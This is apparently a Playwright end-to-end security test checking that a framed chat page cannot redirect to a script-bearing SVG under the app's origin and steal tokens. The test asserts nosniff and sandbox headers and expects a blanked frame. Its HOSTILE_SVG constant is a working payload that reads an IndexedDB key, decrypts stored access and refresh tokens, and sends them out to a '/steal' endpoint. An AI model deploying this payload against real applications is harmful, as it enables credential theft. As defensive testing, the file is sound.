/*
 * Proves that a page in the chat frame cannot get a script to run under the app's origin and send
 * the tokens out. One test checks the headers on a media answer, straight from the simulator and
 * through the app; the others log in, open a chat that redirects itself to the SVG, and expect a
 * blanked frame and no caught request. The stubs have to be registered before the chat button is
 * clicked, because the frame redirects as soon as it loads.
 */
import { e2e } from '../../playwright.config';
import { expect, type Page, test } from './fixtures';
import { loginAs, rootTop } from './helpers';

/**
 * A framed page (here the chat) sends its frame to a script-bearing SVG under the app's own origin.
 * Run as the app, that script could open the stored key, decrypt both tokens and send them away.
 */
const HOSTILE_SVG = `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[
(async () => {
  const req = indexedDB.open('tarvolo-keys', 1);
  const db = await new Promise((ok, ko) => { req.onsuccess = () => ok(req.result); req.onerror = ko; });
  const key = await new Promise((ok) => {
    const get = db.transaction('keys').objectStore('keys').get('token');
    get.onsuccess = () => ok(get.result);
  });
  const open = async (name) => {
    const [, iv, body] = JSON.parse(localStorage.getItem('CapacitorStorage.' + name)).split('.');
    const bytes = (b64) => Uint8Array.from(atob(b64), (c) => c.charCodeAt(0));
    const plain = await crypto.subtle.decrypt(
      { name: 'AES-GCM', iv: bytes(iv), additionalData: new TextEncoder().encode(name) }, key, bytes(body));
    return new TextDecoder().decode(plain);
  };
  const stolen = (await open('accessToken')) + ':' + (await open('refreshToken'));
  fetch('${e2e.pagesUrl}/steal?t=' + encodeURIComponent(stolen), { mode: 'no-cors' });
})();
]]></script></svg>`;

const chatFrame = (page: Page) => page.locator('iframe[title="Chat"]');

/**
 * The array is handed back empty and filled later by the route handler, so it means something only
 * after the script has had time to run.
 */
async function watchTheft(page: Page): Promise<string[]> {
  const stolen: string[] = [];
  await page.route(`${e2e.pagesUrl}/steal**`, async (route) => {
    stolen.push(route.request().url());
    await route.fulfill({ status: 204, body: '' });
  });
  return stolen;
}

/** The chat page is replaced by one that sends its frame to `target`. */
async function hostileChat(page: Page, target: string): Promise<void> {
  await page.route(`${e2e.pagesUrl}/chat`, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><title>Chat</title><script>location.replace(${JSON.stringify(target)})</script>`,
    }),
  );
}

test.beforeEach(async ({ request }) => {
  await request.post(`${e2e.simUrl}/__sim/reset`);
});

test.describe('a framed page that sends its frame to a script under the app origin', () => {
  test('backend-sim, and the app origin passing it on, answer as an inert, sandboxed picture', async ({
    request,
  }) => {
    for (const origin of [e2e.simUrl, e2e.appUrl]) {
      const res = await request.get(`${origin}/api/v1/Media/101`);
      expect(res.headers()['x-content-type-options']).toBe('nosniff');
      // Repeated headers are joined with a comma, so a second hop adding the same policy gives
      // "sandbox, sandbox"; an added allow-scripts would fail the match.
      expect(res.headers()['content-security-policy']).toMatch(/^sandbox(, sandbox)?$/);
    }
  });

  for (const route of ['served by the back end', 'served by a proxy that drops the safe headers'] as const) {
    test(`steals no token when the SVG is ${route}`, async ({ page, request }) => {
      const id = 987_654;
      const target = `${e2e.appUrl}/api/v1/Media/${id}`;
      if (route === 'served by the back end') {
        const put = await request.post(`${e2e.simUrl}/__sim/media`, {
          data: { id, contentType: 'image/svg+xml', body: HOSTILE_SVG },
        });
        expect(put.ok()).toBe(true);
      } else {
        // With only a content type on the answer, no header can stop the script, so the web view
        // itself has to.
        await page.route(target, (r) => r.fulfill({ contentType: 'image/svg+xml', body: HOSTILE_SVG }));
      }
      const stolen = await watchTheft(page);
      await loginAs(page, request);
      await hostileChat(page, target);
      await page.getByRole('button', { name: 'CHAT', exact: true }).click();
      await expect(rootTop(page, '/live_chat')).toBeVisible();
      // The web view refuses the address: the frame is blanked and the page never ran.
      await expect
        .poll(() =>
          chatFrame(page).evaluate((f: HTMLIFrameElement) => {
            // A frame on another origin throws when its address is read, while about:blank is
            // readable from the page, so the poll goes on until the frame is blanked.
            try {
              return f.contentWindow?.location.href;
            } catch {
              return 'still on the framed page'; // another origin: not readable yet
            }
          }),
        )
        .toBe('about:blank');
      // A request that never comes cannot be awaited, so the script gets 1.5 seconds to send one.
      await page.waitForTimeout(1500);
      expect(stolen).toEqual([]);
    });
  }
});
